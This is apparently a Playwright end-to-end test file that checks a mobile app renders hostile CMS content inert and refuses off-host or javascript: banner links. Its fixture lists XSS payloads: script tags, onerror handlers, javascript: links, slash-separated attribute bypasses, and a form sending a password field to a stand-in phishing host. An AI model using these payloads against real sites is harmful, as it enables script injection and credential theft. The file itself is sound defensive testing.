// Hostile content from the gateway: a CMS page with scripts, handlers, script links and
// frames, and banner addresses off the web-view hosts. Nothing of it may run or be framed.
import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';
import type { Page } from 'playwright-core';
import { DEMO_MEMBER } from '../../mock-gateway/src/data/members';
import { cmsFrame, goToAppPath, openProfile, tapEntry } from '../accountSteps';
import { armFault } from '../cartSession';
import { resetGateway, screenshot, startServers, stopServers } from '../harness';
import { WAIT, closeClean } from '../session';

before(startServers);
after(stopServers);

const PHISH = 'phish.example.net';
const HOSTILE_PAGE = [
  '<header>Member help</header>',
  '<h2>Help for members</h2>',
  `<script>parent.postMessage('ran:script','*');alert('script')</script>`,
  `<img src="https://${PHISH}/x.png" onerror="parent.postMessage('ran:onerror','*')">`,
  `<a id="js" href="javascript:parent.postMessage('ran:link','*')">Tap for a gift</a>`,
  `<a id="plain" href="http://${PHISH}/login">Sign in again</a>`,
  // Attributes after a "/" are attributes all the same.
  `<img/onerror="parent.postMessage('ran:slash','*')" src="https://${PHISH}/y.png">`,
  `<a id="slashed"/href="javascript:parent.postMessage('ran:slashed','*')">Another gift</a>`,
  `<a id="safe" href="https://www.example.org/faq">Read the FAQ</a>`,
  `<iframe src="https://${PHISH}/frame"></iframe>`,
  `<meta http-equiv="refresh" content="0;url=https://${PHISH}/">`,
  `<form action="https://${PHISH}/steal"><input name="pw"><button>Send</button></form>`,
].join('');

/** Records, from now on, what hostile content tells the app it did. */
async function watchHostile(page: Page): Promise<() => Promise<string[]>> {
  await page.evaluate(`
    window.__hostile = [];
    addEventListener('message', (e) => {
      if (typeof e.data === 'string' && e.data.startsWith('ran:')) window.__hostile.push(e.data);
    });
  `);
  return () => page.evaluate(() => (window as unknown as { __hostile: string[] }).__hostile);
}

const framedHosts = (page: Page) =>
  page
    .frames()
    .map((frame) => frame.url())
    .filter((url) => /^https?:/.test(url) && new URL(url).hostname === PHISH);

test('a CMS page with scripts, handlers and frames is drawn inert; only its https link leaves', async () => {
  await resetGateway();
  const session = await openProfile(DEMO_MEMBER.mobile);
  const { page, context } = session;
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await context.route(`**/${PHISH}/**`, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<h1>Phish</h1>' }),
  );
  try {
    const ran = await watchHostile(page);
    await armFault({
      path: '/next-cms/public/pageContent/detail',
      times: 1,
      status: 200,
      body: { html: HOSTILE_PAGE, locale: 'en_US' },
    });
    await tapEntry(page, 'FAQ');
    await page.getByTestId('cms-page').waitFor(WAIT);
    const frame = cmsFrame(page);
    await frame.getByText('Help for members').waitFor(WAIT);
    const sandbox =
      (await page
        .getByTestId('cms-page-view')
        .locator('iframe[title="web page"]')
        .getAttribute('sandbox')) ?? '';
    assert.doesNotMatch(sandbox, /allow-scripts|allow-same-origin|allow-forms/);
    assert.equal(
      await frame.locator('script, iframe, form, meta[http-equiv="refresh"]').count(),
      0,
    );
    assert.equal(await frame.locator('[onerror]').count(), 0);
    assert.equal(await frame.locator('#slashed').getAttribute('href'), null);
    // The page's own policy sits in its head, where the browser heeds it.
    assert.equal(
      await frame.locator('head > meta[http-equiv="Content-Security-Policy"]').count(),
      1,
    );

    // The script link and the plain-http link lead nowhere; the https one opens a tab.
    await frame.locator('#js').click();
    await frame.locator('#slashed').click();
    await frame.locator('#plain').click();
    assert.equal(await frame.locator('#plain').getAttribute('href'), null);
    const popup = context.waitForEvent('page', WAIT);
    await context.route('https://www.example.org/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<h1>Outside page</h1>' }),
    );
    await frame.locator('#safe').click();
    const opened = await popup;
    await opened.waitForURL(/www\.example\.org\/faq/, WAIT);
    await opened.close();
    await frame.getByText('Help for members').waitFor(WAIT);
    await screenshot(page, 'hostile-cms-page');

    assert.deepEqual(await ran(), [], 'no hostile script ran');
    assert.deepEqual(dialogs, [], 'no hostile dialog opened');
    assert.deepEqual(framedHosts(page), [], 'no foreign host framed');
    assert.equal(context.pages().length, 1);
  } finally {
    await closeClean(session);
  }
});

test('a banner address off the web-view hosts is never framed: https goes to the browser, http nowhere', async () => {
  await resetGateway();
  const session = await openProfile(DEMO_MEMBER.mobile);
  const { page, context } = session;
  await context.route(`**/${PHISH}/**`, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<h1>Phish</h1>' }),
  );
  try {
    const href = encodeURIComponent(`https://${PHISH}/login`);
    await goToAppPath(page, `/home/banner?href=${href}`, 'web-view-banner-outside');
    await page.getByText('This page opens in your browser.').waitFor(WAIT);
    assert.equal(await page.getByTestId('web-view-banner-page').count(), 0);
    assert.deepEqual(framedHosts(page), []);
    await screenshot(page, 'hostile-banner-outside');
    const popup = context.waitForEvent('page', WAIT);
    await page.getByTestId('web-view-banner-open-outside').click();
    const opened = await popup;
    await opened.waitForURL(new RegExp(`${PHISH.replace(/\./g, '\\.')}/login`), WAIT);
    await opened.close();

    for (const refused of [`http://${PHISH}/login`, 'javascript:alert(1)']) {
      await goToAppPath(page, `/home/banner?href=${encodeURIComponent(refused)}`);
      await page
        .getByTestId(/^web-view-banner-(outside|error)$/)
        .first()
        .waitFor(WAIT);
      assert.equal(await page.getByTestId('web-view-banner-open-outside').count(), 0, refused);
      assert.equal(await page.getByTestId('web-view-banner-page').count(), 0, refused);
      if (refused.startsWith('javascript:')) await screenshot(page, 'hostile-banner-not-web');
    }
    assert.deepEqual(framedHosts(page), []);
  } finally {
    await closeClean(session);
  }
});
